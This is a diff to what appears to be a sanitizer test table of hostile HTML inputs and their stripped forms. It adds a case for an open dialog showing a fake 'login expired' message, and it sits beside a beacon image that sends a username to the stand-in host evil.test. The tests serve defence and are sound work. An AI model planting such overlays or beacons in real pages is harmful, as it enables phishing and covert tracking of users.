@@ -32,6 +32,7 @@ const hostile: Array<[string, string, string]> = [
   ['an absolute box', '<p style="position: absolute; inset: 0; color: red">t</p>', '<p style="color: red">t</p>'],
   ['moves by margins and transforms', '<p style="margin-top:-300px;transform:translateY(-100%)">t</p>', '<p>t</p>'],
   ['the client\'s own overlay class', '<div class="van-overlay">t</div>', '<div>t</div>'],
+  ['an open dialog (laid over the page by the browser)', '<dialog open="">登录已过期</dialog><div popover="manual">t</div>', '登录已过期<div>t</div>'],
   ['an id clashing with the client\'s', '<div id="app">t</div>', '<div>t</div>'],
   ['a remote picture (beacon)', '<img src="http://evil.test/b.gif?u=teacher1">', '<img>'],
   ['a protocol-relative picture', '<img src="//evil.test/b.gif">', '<img>'],
